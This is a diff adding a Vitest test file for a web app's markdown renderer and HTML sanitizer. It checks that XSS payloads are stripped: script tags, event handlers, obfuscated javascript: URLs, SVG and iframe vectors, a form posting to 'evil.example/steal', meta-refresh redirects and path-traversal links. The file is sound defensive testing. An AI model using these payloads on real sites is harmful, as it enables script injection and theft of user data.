@@ -1,0 +1,182 @@
+import { describe, expect, it, vi } from 'vitest';
+import { renderMarkdown, sanitizeHtml } from './markdown';
+
+const ORIGIN = 'http://127.0.0.1:8787';
+
+function fragment(html: string): HTMLElement {
+  const holder = document.createElement('div');
+  holder.innerHTML = html;
+  return holder;
+}
+
+// Every way in we know of: scripts, handlers, script addresses, embedded documents, forms and page-level tags.
+const HOSTILE = [
+  '<script>alert(1)</script>',
+  '<img src="x.png" onerror="alert(2)"> <img src="/api/media/1/file" onload="alert(3)">',
+  '<a href="javascript:alert(4)">一</a> <a href="JaVaScRiPt:alert(5)">二</a> <a href=" javascript:alert(6)">三</a>',
+  '<a href="java&#x09;script:alert(7)">四</a> <a href="data:text/html,<script>alert(8)</script>">五</a>',
+  '[六](javascript:alert(9)) ![七](javascript:alert(10))',
+  '<svg onload="alert(11)"><a xlink:href="javascript:alert(12)"><text>八</text></a><image href="javascript:alert(13)"/><animate attributeName="href" to="javascript:alert(14)"/><script>alert(15)</script></svg>',
+  '<math><mi href="javascript:alert(16)">x</mi></math>',
+  '<iframe src="https://evil.example/" srcdoc="<script>alert(17)</script>"></iframe><iframe src="javascript:alert(18)"></iframe>',
+  '<object data="javascript:alert(19)"></object><embed src="javascript:alert(20)">',
+  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button>发送</button></form>',
+  '<button formaction="https://evil.example/" formmethod="post" form="login">按钮</button> <input type="image" src="x.png" formaction="https://evil.example/">',
+  '<label for="login-password">标签</label> <textarea>文字</textarea> <select><option>选项</option></select>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">',
+  '<style>body { display: none }</style>',
+  '<details open ontoggle="alert(21)"><summary>摘要</summary>内容</details>',
+  '<img src="data:image/png;base64,iVBORw0KGgo=" srcset="/api/auth/logout 2x">',
+  '<map name="m"><area href="javascript:alert(23)" shape="rect" coords="0,0,10,10"></map>',
+].join('\n\n');
+
+describe('renderMarkdown', () => {
+  it.each([
+    ['white space only', ' \n\t \n'],
+    ['missing', undefined],
+    ['null', null],
+    ['not text', 42],
+  ])('%s renders as empty', (_, text) => {
+    expect(renderMarkdown(text)).toBe('');
+  });
+
+  it('turns a task list into one checked and one open box, with no inputs', () => {
+    const view = fragment(renderMarkdown('- [x] 已完成\n- [ ] 未完成'));
+    const boxes = [...view.querySelectorAll('span.md-task-box')];
+    expect(boxes.map((box) => box.classList.contains('is-checked'))).toEqual([true, false]);
+    expect(boxes.every((box) => box.getAttribute('aria-hidden') === 'true')).toBe(true);
+    expect(view.querySelector('input')).toBeNull();
+    expect(view.textContent).toContain('已完成');
+  });
+
+  it.each([
+    ['<input type=checkbox checked>', 'md-task-box is-checked'],
+    ["<input TYPE='CheckBox' disabled>", 'md-task-box'],
+    ['<input title="a > b" type="checkbox" checked="">', 'md-task-box is-checked'],
+    ['<input type="checkbox" value="unchecked">', 'md-task-box'],
+  ])('raw %s becomes a %s span', (tag, className) => {
+    const box = fragment(renderMarkdown(`段落 ${tag}`)).querySelector('span');
+    expect(box?.className).toBe(className);
+  });
+
+  it('drops other inputs instead of turning them into boxes', () => {
+    const html = renderMarkdown('段落 <input type="text" value="x">');
+    expect(html).not.toContain('input');
+    expect(html).not.toContain('md-task-box');
+  });
+
+  it('points media paths at the service origin', () => {
+    const view = fragment(renderMarkdown('![封面](/api/media/7/file)\n\n[原图](/api/media/7/file?size=full)'));
+    expect(view.querySelector('img')?.getAttribute('src')).toBe(`${ORIGIN}/api/media/7/file`);
+    expect(view.querySelector('a')?.getAttribute('href')).toBe(`${ORIGIN}/api/media/7/file?size=full`);
+  });
+
+  it.each([
+    ['https://example.com/a', 'https://example.com/a'],
+    ['HTTP://Example.com/a', 'HTTP://Example.com/a'],
+    ['mailto:ops@example.com', 'mailto:ops@example.com'],
+    ['/articles/12', null],
+    ['/api/media/../auth/logout', null],
+    ['/api/media/%2e%2e/auth/logout', null],
+    ['//evil.example/x', null],
+    ['relative/page', null],
+    ['#top', null],
+    ['tel:10086', null],
+    ['javascript:alert(1)', null],
+    ['data:text/html,hi', null],
+  ])('a link to %s keeps %s', (address, kept) => {
+    const link = fragment(renderMarkdown(`[链接](${address})`)).querySelector('a');
+    expect(link?.getAttribute('href')).toBe(kept);
+  });
+
+  it.each([
+    ['data:image/png;base64,iVBORw0KGgo=', true],
+    ['https://cdn.example.com/a.png', true],
+    ['data:text/html;base64,PHNjcmlwdD4=', false],
+    ['/static/a.png', false],
+  ])('an image from %s is kept: %s', (source, kept) => {
+    const image = fragment(renderMarkdown(`![图](${source})`)).querySelector('img');
+    expect(image?.hasAttribute('src')).toBe(kept);
+  });
+
+  it('keeps attributes that are not addresses, such as list starts and column alignment', () => {
+    const view = fragment(renderMarkdown('3. 三\n4. 四\n\n| 左 | 右 |\n|:-|-:|\n| 1 | 2 |'));
+    expect(view.querySelector('ol')?.getAttribute('start')).toBe('3');
+    expect(view.querySelector('th')?.getAttribute('align')).toBe('left');
+  });
+
+  it('keeps a single line break and the other GitHub additions', () => {
+    const view = fragment(renderMarkdown('第一行\n第二行 ~~删去~~ www.example.com'));
+    expect(view.querySelector('br')).not.toBeNull();
+    expect(view.querySelector('del')?.textContent).toBe('删去');
+    expect(view.querySelector('a')?.getAttribute('href')).toBe('http://www.example.com');
+  });
+
+  it.each([
+    ['*注：数据来自公众号后台*', true],
+    ['  *前后只有空白*  ', true],
+    ['正文里有 *强调*', false],
+    ['*一* *二*', false],
+    ['**加粗**', false],
+  ])('%j is marked as an aside: %s', (text, marked) => {
+    const paragraph = fragment(renderMarkdown(text)).querySelector('p');
+    expect(paragraph?.classList.contains('markdown-view-aside')).toBe(marked);
+  });
+
+  it('renders nothing when the conversion fails', async () => {
+    vi.resetModules();
+    vi.doMock('marked', () => ({
+      Marked: class {
+        parse(): string {
+          throw new Error('broken');
+        }
+      },
+    }));
+    const fresh = await import('./markdown');
+    expect(fresh.renderMarkdown('# 标题')).toBe('');
+    vi.doUnmock('marked');
+  });
+
+  describe('with hostile input', () => {
+    const html = renderMarkdown(HOSTILE);
+    const view = fragment(html);
+
+    it('leaves no script, embedded document, form control or page-level tag', () => {
+      const found = view.querySelectorAll(
+        'script, iframe, object, embed, meta, base, link, style, form, button, input, select, textarea, animate, set',
+      );
+      expect([...found].map((element) => element.localName)).toEqual([]);
+    });
+
+    it('leaves no event handler and no script address anywhere', () => {
+      const handlers = [...view.querySelectorAll('*')].flatMap((element) =>
+        [...element.attributes].filter((attribute) => /^on/i.test(attribute.name)).map((attribute) => attribute.name),
+      );
+      expect(handlers).toEqual([]);
+      expect(html).not.toMatch(/javascript:/i);
+    });
+
+    it('leaves no attribute that submits, targets the app or lists other image sources', () => {
+      const risky = view.querySelectorAll('[action], [formaction], [method], [formmethod], [form], [for], [srcset]');
+      expect(risky.length).toBe(0);
+    });
+
+    it('keeps the readable text of what it removed', () => {
+      expect(view.textContent).toContain('发送');
+      expect(view.textContent).toContain('标签');
+      expect(view.textContent).toContain('内容');
+    });
+  });
+});
+
+describe('sanitizeHtml', () => {
+  it('keeps images and link targets', () => {
+    const view = fragment(sanitizeHtml('<a href="https://example.com" target="_blank"><img src="https://example.com/a.png" alt="a"></a>'));
+    expect(view.querySelector('a')?.getAttribute('target')).toBe('_blank');
+    expect(view.querySelector('img')?.getAttribute('src')).toBe('https://example.com/a.png');
+  });
+
+  it('leaves root-relative media paths as they are; the rendering resolves them', () => {
+    expect(sanitizeHtml('<img src="/api/media/1/file">')).toBe('<img src="/api/media/1/file">');
+  });
+});
